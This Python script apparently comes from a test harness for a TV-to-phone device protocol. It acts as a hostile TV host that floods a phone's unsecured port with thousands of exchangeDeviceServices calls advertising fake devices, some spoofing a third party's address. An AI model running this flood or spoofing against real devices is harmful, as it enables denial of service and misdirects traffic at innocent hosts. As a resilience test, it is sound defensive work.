#!/usr/bin/python3
"""A hostile host on the TV side: exchangeDeviceServices with made-up
devices, many calls on each of many connections to the phone's plain port.
Even-numbered fakes name the attacker's own address, odd-numbered ones an
address that is not the caller's. Prints one JSON line with what it did."""

import argparse
import json
import os
import sys
import time

SIMTV_DIR = os.path.normpath(os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "..", "simtv"))
sys.path.insert(0, SIMTV_DIR)
from simtv import add_generated_paths  # noqa: E402

add_generated_paths([])

from tidelink.core.ttypes import Description, Device, DeviceServices, Route  # noqa: E402
from tidelink.devicemanager import DeviceManager  # noqa: E402
from tideclient import ServiceConnection, request_headers  # noqa: E402

PLAYER = Description(sid="zove.thin.pl", friendlyName="", accessLevel=0, security=0, flags=0, version=1, appData="")


def fake(index, own, other):
    kind = "OWN" if index % 2 == 0 else "OTHER"
    route = Route(ipv4=own if kind == "OWN" else other, unsecurePort=16000, securePort=16016)
    device = Device(friendlyName="Fake TV %d" % index, uuid="FAKE-%s-%06d" % (kind, index), deviceType=5,
                    routes={"inet": route})
    return DeviceServices(device=device, services=[PLAYER])


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--host", required=True)
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--own", required=True)
    parser.add_argument("--other", required=True)
    parser.add_argument("--calls", type=int, default=10000)
    parser.add_argument("--per-connection", type=int, default=100)
    args = parser.parse_args()
    started = time.monotonic()
    answered = failed = 0
    index = 0
    while index < args.calls:
        try:
            with ServiceConnection(args.host, args.port, "zove.dmgr", DeviceManager,
                                   headers=request_headers("zove.dmgr", device_uuid="ATTACKER")) as connection:
                for _ in range(min(args.per_connection, args.calls - index)):
                    connection.client.exchangeDeviceServices(fake(index, args.own, args.other), "mDNS")
                    answered += 1
                    index += 1
        except Exception as error:  # a refused or dropped connection counts and the burst goes on
            failed += 1
            index += 1
            print("call %d failed: %r" % (index, error), file=sys.stderr)
    print(json.dumps({"answered": answered, "failed": failed, "seconds": round(time.monotonic() - started, 2)}))


if __name__ == "__main__":
    main()
